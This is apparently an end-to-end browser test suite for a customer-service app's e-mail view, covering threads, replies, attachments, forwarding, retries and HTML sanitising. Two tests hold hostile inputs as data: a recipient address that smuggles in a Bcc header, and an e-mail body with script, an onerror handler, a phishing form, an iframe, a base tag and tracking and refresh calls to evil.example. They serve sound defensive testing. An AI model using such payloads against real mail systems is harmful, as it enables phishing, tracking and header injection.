import { createHash } from 'node:crypto'
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import type { Mensagem } from '../src/types'
import { control, signIn, until, useBrowserSuite, type ClientPage } from './harness'
import { CONTROL, HOST } from '../scripts/services.ts'
import { UPLOAD_STALL_MS } from '../src/core/socket/upload'

const suite = useBrowserSuite({ beforeAll, afterAll, beforeEach, afterEach })

const OWN = 'atendimento@demo.example'
interface Sent {
  id: number; protocolo: number; to: string[] | null; encaminha: boolean; repliedIdMsg: unknown; texto: string; mailed: string; dadosAdicionais: any
  anexos: { filename: string; mimeType: string; bytes: number | null; sha256: string | null; forwarded: boolean }[]
}
const outbox = (id: number) => control<Sent[]>('/control/outbox?protocolo=' + id)
/** The agent's e-mails in the session that `pick` keeps, once there is one. */
const sentWhere = (id: number, pick: (m: Sent) => boolean) => async () => {
  const list = (await outbox(id)).filter(pick)
  // Null and not an empty array, which is truthy and would end until's wait before anything was
  // sent.
  return list.length ? list : null
}
const sha = (b: Buffer) => createHash('sha256').update(b).digest('hex')

/** Every request the page tries; those that leave the loopback are stopped and kept. */
async function fence(page: Page): Promise<string[]> {
  // Returned while still empty and filled by the handler later, so a test reads the current state
  // through the same array at any time.
  const outside: string[] = []
  await page.context().route('**/*', (route) => {
    const url = new URL(route.request().url())
    // data: and blob: URLs have no host of their own and stay within the browser, so they pass
    // along with requests to the local host.
    if (url.hostname === HOST || url.protocol === 'data:' || url.protocol === 'blob:') return route.continue()
    outside.push(url.href)
    // Recorded first, then aborted, so an attempt is seen by the test yet reaches no outside
    // server.
    return route.abort()
  })
  return outside
}

/** An e-mail session of Ana's, signed in through the login page and opened from her session list. */
async function emailOn(body: Record<string, unknown>): Promise<{ c: ClientPage; id: number; outside: string[] }> {
  // The session exists before the sign-in, so it is there when the list first loads. `body` is
  // spread last and may replace the default agent or name; a different name would also need
  // another title in the click below.
  const { id } = await control<{ id: number }>('/control/email-session', { agent: 'Ana Souza', nome: 'Maria Cliente', ...body })
  const c = await suite.open(undefined, '#/login')
  const outside = await fence(c.page)
  await signIn(c)
  await c.page.locator('.linha-lista__titulo', { hasText: 'Maria Cliente' }).click()
  await c.page.locator('.email .mensagens-email').waitFor()
  return { c, id, outside }
}

const cards = (c: ClientPage) => c.page.locator('.email-card[data-id]')

/** Types into the reply dialog's editor as the agent would. */
async function write(c: ClientPage, text: string) {
  const editor = c.page.locator('.resposta-modal .ql-editor')
  await editor.waitFor()
  // The click gives the editor the focus. Real key presses follow, so the editor's key handling
  // runs, which the backslash shortcut depends on.
  await editor.click()
  await c.page.keyboard.type(text)
}

describe('e-mail view', () => {
  it('shows a thread of ten e-mails in order, with sender, recipients and date', async () => {
    const { c, outside } = await emailOn({ from: 'maria@cliente.example', cc: ['joao@cliente.example'], assunto: 'Pedido 10', thread: 10 })
    await until(async () => (await cards(c).count()) === 10, 10_000, 'ten cards')
    const ids = await cards(c).evaluateAll((els) => els.map((e) => Number((e as HTMLElement).dataset.id)))
    // sort changes its array in place, so a copy is sorted; the numeric comparison keeps 10 after
    // 9.
    expect(ids).toEqual([...ids].sort((a, b) => a - b))
    const bodies = await cards(c).locator('.email-card__corpo').allTextContents()
    // The first number in each body tells its place in the thread, so the oldest e-mail comes
    // first.
    expect(bodies.map((b) => /(\d+)/.exec(b)?.[1])).toEqual(['1', '2', '3', '4', '5', '6', '7', '8', '9', '10'])
    const first = cards(c).first()
    expect(await first.locator('.email-card__de').textContent()).toBe('maria@cliente.example')
    expect(await first.locator('.email-card__para').textContent()).toContain(OWN)
    expect(await first.locator('.email-card__data').textContent()).toMatch(/^Enviado em: \S{3}, \d{1,2} de \S{3} de \d{4}/)
    // the customer's cards answer, the agent's forward or answer to all
    expect(await first.locator('.email-card__responder').count()).toBe(1)
    expect(await cards(c).nth(1).locator('.email-card__responder').count()).toBe(0)
    expect(await c.page.locator('.email__assunto').textContent()).toBe('Pedido 10')
    expect(outside).toEqual([])
  })

  it('answers to all with two attachments: the server gets the recipients and both files intact', async () => {
    const { c, id, outside } = await emailOn({ from: 'maria@cliente.example', cc: ['joao@cliente.example'], assunto: 'Contrato', thread: 3 })
    await control('/control/customer-email', { protocolo: id, from: 'pedro@cliente.example', texto: '<p>Incluam-me, por favor.</p>', emails: [OWN] })
    await until(async () => (await cards(c).count()) === 4, 10_000, 'the new e-mail')
    await cards(c).last().locator('.email-card__responder-todos').click()
    const chips = c.page.locator('.resposta-modal__destinatario')
    const texts = async () => (await chips.allTextContents()).map((x) => x.replace(/\s+/g, ' ').trim())
    await chips.first().waitFor()
    expect(await texts()).toEqual(['M maria@cliente.example', 'J joao@cliente.example', 'P pedro@cliente.example'])

    await write(c, 'Seguem os dois documentos.')
    // the emoji picker's own data comes from the client's server, never from outside
    await c.page.locator('.emoji-menu__abrir').click()
    const emoji = c.page.locator('emoji-picker').locator('button.emoji[role=menuitem]').first()
    await emoji.waitFor({ timeout: 15_000 })
    await c.page.evaluate(() => document.querySelector('emoji-picker')!.addEventListener('emoji-click', (e) => {
      (window as unknown as { __picked?: string }).__picked = (e as unknown as CustomEvent<{ unicode: string }>).detail.unicode
    }))
    const picked = await until(async () => {
      // the grid may redraw under the pointer; a pick closes the picker, so a later try finds none
      await emoji.click({ timeout: 2000 }).catch(() => undefined)
      return c.page.evaluate(() => (window as unknown as { __picked?: string }).__picked)
    }, 10_000, 'an emoji picked')
    await until(async () => (await c.page.locator('.resposta-modal .ql-editor').textContent())?.endsWith(picked), 5000, 'the emoji at the end of the draft')
    // the picker closes on the pick and the composer has the focus, to type on
    await c.page.locator('emoji-picker').waitFor({ state: 'hidden' })
    await until(() => c.page.evaluate(() => !!document.activeElement?.closest('.resposta-modal .ql-editor')), 5000, 'the focus back in the composer')

    const a = Buffer.from('%PDF-1.4\n' + 'contrato '.repeat(5000))
    const b = Buffer.from(Array.from({ length: 300_000 }, (_, i) => (i * 7919) % 256))
    await c.page.locator('.resposta-modal__anexar').click()
    await c.page.locator('.anexar-email__arquivos input[type=file]').setInputFiles([
      { name: 'contrato.assinado.pdf', mimeType: 'application/pdf', buffer: a },
      { name: 'planilha', mimeType: '', buffer: b },
    ])
    await c.page.locator('.anexar-email__anexar').click()
    expect(await c.page.locator('.resposta-modal__arquivo').allTextContents()).toEqual(['contrato.assinado.pdf', 'planilha'])
    await c.page.locator('.resposta-modal__enviar').click()

    const [mail] = await until(sentWhere(id, (m) => m.anexos.length > 0), 20_000, 'the e-mail')
    expect(mail!.to).toEqual(['maria@cliente.example', 'joao@cliente.example', 'pedro@cliente.example'])
    expect(mail!.encaminha).toBe(false)
    expect(mail!.texto).toContain('Seguem os dois documentos.')
    expect(mail!.texto).not.toContain('&nbsp;')
    expect(mail!.anexos.map((x) => [x.filename, x.bytes, x.sha256])).toEqual([
      ['contrato.assinado.pdf', a.length, sha(a)],
      ['planilha', b.length, sha(b)],
    ])
    // the sent e-mail shows in the thread with its files under their names
    await c.page.locator('.email-card[data-id] .email-card__arquivo', { hasText: 'contrato.assinado.pdf' }).waitFor()
    expect(outside).toEqual([])
  })

  it('an attachment over the server\'s size limit fails within the stall time: no card stays, the files are back in the reply, and the next send goes', async () => {
    const { c, id } = await emailOn({ from: 'maria@cliente.example', assunto: 'Arquivo grande', thread: 1 })
    await cards(c).first().waitFor()
    const before = await cards(c).count()
    await cards(c).last().locator('.email-card__responder').click()
    await write(c, 'Segue o arquivo.')
    await c.page.locator('.resposta-modal__anexar').click()
    await c.page.locator('.anexar-email__arquivos input[type=file]').setInputFiles([
      { name: 'enorme.bin', mimeType: 'application/octet-stream', buffer: Buffer.alloc(40 * 1024 * 1024, 7) },
    ])
    await c.page.locator('.anexar-email__anexar').click()
    await c.page.locator('.resposta-modal__enviar').click()
    await until(async () => Number(await c.page.evaluate(() => (window.__vantora.store.state as any).vt.uploadStatus)) >= 75, 30_000, 'the upload at the size limit')
    const stalledAt = Date.now()
    await c.page.locator('.error-modal', { hasText: 'E-mail não enviado' }).waitFor({ timeout: UPLOAD_STALL_MS + 5000 })
    expect(Date.now() - stalledAt).toBeLessThan(UPLOAD_STALL_MS + 5000)
    await c.page.locator('.error-modal').getByRole('button', { name: 'OK' }).click()
    // no card of the unsent e-mail, none pending
    expect(await c.page.locator('.email-card').count()).toBe(before)
    expect(await outbox(id)).toEqual([])

    await cards(c).last().locator('.email-card__responder').click()
    await c.page.locator('.resposta-modal__arquivo', { hasText: 'enorme.bin' }).waitFor()
    expect(await c.page.locator('.resposta-modal .ql-editor').textContent()).toContain('Segue o arquivo.')
    await c.page.locator('.resposta-modal__arquivo .v-chip__close').click()
    await c.page.locator('.resposta-modal__anexar').click()
    await c.page.locator('.anexar-email__arquivos input[type=file]').setInputFiles([{ name: 'pequeno.txt', mimeType: 'text/plain', buffer: Buffer.from('pequeno') }])
    await c.page.locator('.anexar-email__anexar').click()
    await c.page.locator('.resposta-modal__enviar').click()
    const [mail] = await until(sentWhere(id, (m) => m.anexos.length > 0), 20_000, 'the next e-mail')
    expect(mail!.anexos.map((x) => x.filename)).toEqual(['pequeno.txt'])
    expect((await outbox(id)).length).toBe(1)
  }, 120_000)

  it('forwards an e-mail to an outside address only, and the answered card keeps its own recipients', async () => {
    const { c, id } = await emailOn({ from: 'maria@cliente.example', cc: ['joao@cliente.example'], assunto: 'Nota fiscal', thread: 1 })
    const card = cards(c).first()
    // Read before the forward, to be compared after it has joined the thread.
    const para = await card.locator('.email-card__para').textContent()
    await card.locator('.email-card__encaminhar').click()
    const input = c.page.locator('.resposta-modal__para input[role=combobox]')
    await input.fill('fiscal@contabilidade.example')
    await input.press('Enter')
    // an address with a line break would reach the mailer's headers: refused
    await input.fill('x@y.example\nBcc: todos@evil.example')
    await input.press('Enter')
    expect((await c.page.locator('.resposta-modal__destinatario').allTextContents()).map((x) => x.replace(/\s+/g, ' ').trim())).toEqual(['F fiscal@contabilidade.example'])
    // the backslash key offers the queue's quick replies; one replaces the whole draft
    await write(c, 'rascunho \\')
    await c.page.locator('.autocomplete-modal__item', { hasText: 'recebido' }).click()
    // Equality with the full text shows that "rascunho" and the backslash are gone, not merely
    // followed by the reply.
    await until(async () => (await c.page.locator('.resposta-modal .ql-editor').textContent()) === 'Recebemos seu e-mail e retornaremos em até um dia útil.', 5000, 'the quick reply')
    await c.page.locator('.resposta-modal__enviar').click()
    const [mail] = await until(sentWhere(id, (m) => m.texto.includes('um dia útil')), 10_000, 'the forward')
    expect(mail).toMatchObject({ to: ['fiscal@contabilidade.example'], encaminha: true })
    // The address is carried in the additional data as well as in `to`, and both must agree.
    expect(mail!.dadosAdicionais.emails).toEqual(['fiscal@contabilidade.example'])
    await until(async () => (await cards(c).count()) === 2, 10_000, 'the forward in the thread')
    expect(await cards(c).first().locator('.email-card__para').textContent()).toBe(para)
  })

  it('reads addresses as mail servers write them, shows the unreadable, and forwards only to a recipient, with the files', async () => {
    const { c, id } = await emailOn({ from: '"Souza, Maria" <maria@cliente.example>', cc: ['Joao Lima <joao@cliente.example>', 'undisclosed-recipients:;'], assunto: 'Nota', thread: 2 })
    const nota = Buffer.from('%PDF-1.4 nota fiscal')
    await control('/control/customer-email', {
      protocolo: id, from: '"Souza, Maria" <maria@cliente.example>', texto: '<p>Segue a <b>nota</b>.</p>', emails: [`Central <${OWN}>`],
      anexos: [{ filename: 'nota.pdf', mimeType: 'application/pdf', base64: nota.toString('base64') }],
    })
    await until(async () => (await cards(c).count()) === 3, 10_000, 'the new e-mail')
    const chips = async () => (await c.page.locator('.resposta-modal__destinatario').allTextContents()).map((x) => x.replace(/\s+/g, ' ').trim())
    const para = c.page.locator('.resposta-modal__para')
    // the agent's own e-mail, answered to all: the participants, no chip of the queue's address
    await cards(c).nth(1).locator('.email-card__responder-todos').click()
    await c.page.locator('.resposta-modal__destinatario').first().waitFor()
    expect(await chips()).toEqual(['M maria@cliente.example', 'J joao@cliente.example'])
    expect(await para.textContent()).toContain('Endereço ilegível, deixado de fora: undisclosed-recipients:;')
    await c.page.keyboard.press('Escape')
    await para.waitFor({ state: 'hidden' })

    await cards(c).last().locator('.email-card__encaminhar').click()
    await write(c, 'Para a contabilidade.')
    await c.page.locator('.resposta-modal__enviar').click()
    // nowhere to go: the dialog stays, the field says why, and the focus is there to type one
    await para.getByText('Campo obrigatório').waitFor()
    expect(await c.page.evaluate(() => document.activeElement?.closest('.resposta-modal__para') !== null)).toBe(true)
    await c.page.keyboard.type('fiscal@contabilidade.example')
    await c.page.keyboard.press('Enter')
    await para.getByText('Campo obrigatório').waitFor({ state: 'detached' })
    expect(await chips()).toEqual(['F fiscal@contabilidade.example'])
    await c.page.locator('.resposta-modal__enviar').click()
    const [mail] = await until(sentWhere(id, (m) => m.encaminha), 10_000, 'the forward')
    expect(mail!.to).toEqual(['fiscal@contabilidade.example'])
    // what the outside recipient gets: the agent's text over the forwarded e-mail, with its file
    expect(mail!.mailed).toMatch(/Para a contabilidade\..*Mensagem encaminhada.*<blockquote><p>Segue a <b>nota<\/b>\.<\/p><\/blockquote>$/s)
    expect(mail!.anexos.map((x) => [x.filename, x.bytes, x.forwarded])).toEqual([['nota.pdf', nota.length, true]])
    expect((await outbox(id)).filter((m) => m.encaminha)).toHaveLength(1)
  })

  /** An answer with a file, written and attached in the reply dialog, not yet sent. */
  async function answerWithFile(c: ClientPage, text: string, file: { name: string; buffer: Buffer }) {
    await cards(c).first().locator('.email-card__responder').click()
    await write(c, text)
    await c.page.locator('.resposta-modal__anexar').click()
    await c.page.locator('.anexar-email__arquivos input[type=file]').setInputFiles({ ...file, mimeType: 'application/pdf' })
    await c.page.locator('.anexar-email__anexar').click()
    await c.page.locator('.resposta-modal__arquivo', { hasText: file.name }).waitFor()
  }
  const errorShown = (c: ClientPage) => c.page.locator('.error-modal .error-modal__text')
  const pendingCards = (c: ClientPage) => c.page.evaluate(() => ((window.__vantora.store.state as any).vt.atendimento?.messages ?? []).filter((m: { id?: unknown }) => m.id === undefined).length)

  it.each([
    ['closed', { path: '/control/close-session', body: {} }, 'Atendimento encerrado!'],
    ['taken by another agent', { path: '/control/reassign-session', body: { agent: 'Bruno Lima' } }, 'Atendimento esta sendo atendido por outro agente!'],
  ])('an e-mail with a file into a session %s meanwhile: the store\'s refusal, no card, no files back', async (_n, change, refusal) => {
    const { c, id } = await emailOn({ from: 'maria@cliente.example', assunto: 'Boleto', thread: 1 })
    await answerWithFile(c, 'Segue o boleto.', { name: 'boleto.pdf', buffer: Buffer.from('%PDF boleto') })
    await control(change.path, { protocolo: id, ...change.body })
    await c.page.locator('.resposta-modal__enviar').click()
    await until(async () => (await errorShown(c).textContent()) === refusal, 10_000, 'the refusal')
    expect(await pendingCards(c)).toBe(0)
    expect(await outbox(id)).toEqual([])
    // the thread still shows: its reply opens without the files, which cannot go to this session
    await c.page.locator('.error-modal button').click()
    await cards(c).first().locator('.email-card__responder').click()
    await c.page.locator('.resposta-modal__para').waitFor()
    expect(await c.page.locator('.resposta-modal__arquivo').count()).toBe(0)
    expect(await cards(c).count()).toBe(1)
  })

  it('an e-mail whose send check gets no answer keeps its text and files for another try, and then goes once', async () => {
    const { c, id } = await emailOn({ from: 'maria@cliente.example', assunto: 'Boleto', thread: 1 })
    const pdf = Buffer.from('%PDF boleto 2')
    await answerWithFile(c, 'Segue o boleto.', { name: 'boleto.pdf', buffer: pdf })
    // the check reads the session: that read fails once
    await control('/control/fail', { path: '/api/v2/chats', status: 500 })
    await c.page.locator('.resposta-modal__enviar').click()
    await until(async () => (await errorShown(c).textContent())?.startsWith('Mensagem não enviada') ?? false, 10_000, 'the check\'s own text')
    expect(await errorShown(c).textContent()).not.toContain('anexo')
    expect(await pendingCards(c)).toBe(0)
    await c.page.locator('.error-modal button').click()
    await cards(c).first().locator('.email-card__responder').click()
    await c.page.locator('.resposta-modal__arquivo', { hasText: 'boleto.pdf' }).waitFor()
    expect(await c.page.locator('.resposta-modal .ql-editor').textContent()).toBe('Segue o boleto.')
    await c.page.locator('.resposta-modal__enviar').click()
    const [mail] = await until(sentWhere(id, (m) => m.anexos.length > 0), 15_000, 'the e-mail')
    expect(mail!.anexos.map((a) => [a.filename, a.bytes])).toEqual([['boleto.pdf', pdf.length]])
    expect(await outbox(id)).toHaveLength(1)
  })

  describe('an answer the server never confirmed', () => {
    const failedCard = (c: ClientPage, text: string) => c.page.locator('.email-card:not([data-id])', { has: c.page.locator('.email-card__corpo', { hasText: text }) })
    const kept = (c: ClientPage) => c.page.evaluate(() => localStorage.getItem('naoEnviadas'))
    const linkUp = (c: ClientPage) => c.page.waitForFunction(() => {
      const vt = (window.__vantora.store.state as any).vt
      return vt.conectado && vt.enviarMensagem
    }, null, { timeout: 20_000 })
    /** The page loads again: the agent signs in and opens the e-mail session once more. */
    async function reloadAndOpen(c: ClientPage) {
      await c.page.reload()
      await signIn(c)
      await c.page.locator('.linha-lista__titulo', { hasText: 'Maria Cliente' }).click()
      await c.page.locator('.email .mensagens-email').waitFor()
    }

    it('an answer sent as the link drops is kept over a reload, marked not sent, and "Reenviar" sends it once as it was', async () => {
      const { c, id } = await emailOn({ from: 'maria@cliente.example', cc: ['joao@cliente.example'], assunto: 'Segunda via', thread: 1 })
      await cards(c).first().locator('.email-card__responder-todos').click()
      await write(c, 'Segue a segunda via.')
      const to = (await c.page.locator('.resposta-modal__destinatario').allTextContents()).map((x) => x.replace(/\s+/g, ' ').trim().slice(2))
      // the server takes every new link and drops it at once: the answer goes out into a link that is lost
      await control('/control/drop-socket', { agent: 'Ana Souza', ms: 8000 })
      await c.page.waitForFunction(() => !(window.__vantora.store.state as any).vt.conectado, null, { timeout: 5000 })
      // the agent answers the loss alert (it comes back at every drop), then sends
      await until(async () => {
        const alert = c.page.locator('.link-alert').getByRole('button')
        if (await alert.isVisible()) await alert.click().catch(() => undefined)
        return c.page.locator('.resposta-modal__enviar').click({ timeout: 500 }).then(() => true, () => false)
      }, 5000, 'the answer sent during the outage')
      await failedCard(c, 'Segue a segunda via.').waitFor()
      await until(async () => (await kept(c))?.includes('Segue a segunda via.'), 5000, 'the answer kept')
      expect(await kept(c)).not.toMatch(/senha|token|demo1234/i)

      await reloadAndOpen(c)
      const card = failedCard(c, 'Segue a segunda via.')
      await card.locator('.email-card__falhou', { hasText: 'Mensagem não enviada' }).waitFor({ timeout: 10_000 })
      expect(await outbox(id)).toEqual([])
      await linkUp(c)
      await card.locator('.email-card__reenviar').click()
      const [mail] = await until(sentWhere(id, () => true), 15_000, 'the e-mail')
      const answered = (await control<{ messages: Mensagem[] }>(`/control/session/${id}`)).messages.find((m) => Number(m.inOut) === 1)!
      expect(mail).toMatchObject({ to, encaminha: false, repliedIdMsg: answered.mailMessageID, assunto: 'Segunda via', dadosAdicionais: { emails: to } })
      expect(mail!.texto).toContain('Segue a segunda via.')
      // a little longer: a send made twice would show up now
      await new Promise((r) => setTimeout(r, 2000))
      expect(await outbox(id)).toHaveLength(1)
      await cards(c).locator('.email-card__corpo', { hasText: 'Segue a segunda via.' }).waitFor()
      expect(await c.page.locator('.email-card__corpo', { hasText: 'Segue a segunda via.' }).count()).toBe(1)
      expect(await kept(c)).toBeNull()
    }, 90_000)

    it('an answer whose check gets no answer while the agent writes anew stays marked not sent over a reload; "Descartar" takes it out and nothing goes', async () => {
      const { c, id } = await emailOn({ from: 'maria@cliente.example', assunto: 'Cancelamento', thread: 1 })
      await cards(c).first().locator('.email-card__responder').click()
      await write(c, 'Cancelado, conforme pedido.')
      await control('/control/hang', { path: '/api/v2/chats', ms: 30_000 })
      await c.page.locator('.resposta-modal__enviar').click()
      // the agent starts another answer while the check waits
      await cards(c).first().locator('.email-card__responder').click()
      await write(c, 'Outra coisa')
      await c.page.keyboard.press('Escape')
      await c.page.locator('.error-modal', { hasText: 'Mensagem não enviada' }).waitFor({ timeout: 15_000 })
      await c.page.locator('.error-modal').getByRole('button', { name: 'OK' }).click()
      await failedCard(c, 'Cancelado, conforme pedido.').locator('.email-card__falhou').waitFor()

      await reloadAndOpen(c)
      const card = failedCard(c, 'Cancelado, conforme pedido.')
      await card.locator('.email-card__descartar').waitFor({ timeout: 10_000 })
      await card.locator('.email-card__descartar').focus()
      await c.page.keyboard.press('Enter')
      await card.waitFor({ state: 'detached' })
      // the focus is on the answers of the e-mail it answered, to answer anew
      expect(await c.page.evaluate(() => document.activeElement?.classList.contains('email-card__responder'))).toBe(true)
      expect(await kept(c)).toBeNull()
      await new Promise((r) => setTimeout(r, 1500))
      expect(await outbox(id)).toEqual([])
    }, 90_000)
  })

  it('runs nothing a hostile e-mail carries, loads nothing from outside and keeps the page\'s look', async () => {
    const { c, id, outside } = await emailOn({ from: 'maria@cliente.example', assunto: 'Promoção', thread: 1 })
    await control('/control/customer-email', {
      protocolo: id,
      texto: '<style>body, .email__rodape { display: none !important }</style><link rel="stylesheet" href="https://evil.example/x.css">' +
        '<p class="position-fixed" style="color:red;background:url(https://evil.example/bg.png)">Oferta <b>imperdível</b></p>' +
        '<img src="x" onerror="window.__ran=1"><img src="https://evil.example/pixel.png"><script>window.__ran=2</script>' +
        '<form action="https://evil.example/f"><input name="senha"><button>Entrar</button></form><iframe src="https://evil.example"></iframe>' +
        '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
    })
    const card = cards(c).last()
    await card.locator('.email-card__corpo b', { hasText: 'imperdível' }).waitFor()
    // That something does not happen cannot be awaited, so handlers, the refresh and remote loads
    // get half a second to show themselves.
    await c.page.waitForTimeout(500)
    expect(await c.page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
    // No element of the body may keep a class either: "position-fixed" would otherwise pick up the
    // client's own styles and lift the text out of its card.
    expect(await card.locator('.email-card__corpo').locator('script, style, link, form, input, button, iframe, base, meta, [onerror], [class]').count()).toBe(0)
    expect(await c.page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
    expect(await c.page.locator('.email__speed-dial').isVisible()).toBe(true)
    // A surviving base element would turn every relative URL of the client towards the other host.
    // The dots of HOST are escaped so that they match only dots.
    expect(await c.page.evaluate(() => document.baseURI)).toMatch(new RegExp(`^https://${HOST.replace(/\./g, '\\.')}/`))
    expect(outside).toEqual([])
    // the remote picture loads only when the agent asks for it
    await card.locator('.email-card__imagens').click()
    await until(() => outside.length > 0, 5000, 'the picture asked for')
    // Just the img element's address: neither the style sheet nor the background picture is
    // requested, even after the agent's consent.
    expect(outside).toEqual(['https://evil.example/pixel.png'])
  })

  it('the demo page sends a customer\'s e-mail with a file and HTML and shows what the agent sent back', async () => {
    const c = await suite.open(undefined, '#/login')
    await signIn(c)
    const demo = await c.context.newPage()
    await demo.goto(CONTROL + '/')
    await demo.locator('#email-session').selectOption('new')
    await demo.locator('#email-from').fill('lucia@cliente.example')
    await demo.locator('#email-body').fill('<p>Segue o <b>boleto</b>.</p>')
    await demo.locator('#email-files').setInputFiles({ name: 'boleto.pdf', mimeType: 'application/pdf', buffer: Buffer.from('%PDF boleto') })
    await demo.locator('#email-send').click()
    await demo.locator('#status', { hasText: 'with 1 file' }).waitFor()

    await c.page.locator('.linha-lista__titulo', { hasText: 'lucia' }).click()
    const card = c.page.locator('.email-card[data-id]').first()
    await card.locator('.email-card__corpo b', { hasText: 'boleto' }).waitFor()
    expect(await card.locator('.email-card__arquivo').textContent()).toContain('boleto.pdf')
    await card.locator('.email-card__responder').click()
    await write(c, 'Pago, obrigado!')
    await c.page.locator('.resposta-modal__enviar').click()
    await demo.locator('#outbox li', { hasText: 'Pago, obrigado!' }).waitFor({ timeout: 15_000 })
    expect(await demo.locator('#outbox li').first().textContent()).toContain('lucia@cliente.example')
    // the mailer quotes the e-mail answered below the agent's text
    expect(await demo.locator('#outbox li .quoted').first().textContent()).toBe('> lucia@cliente.example wrote: Segue o boleto.')
  })
})
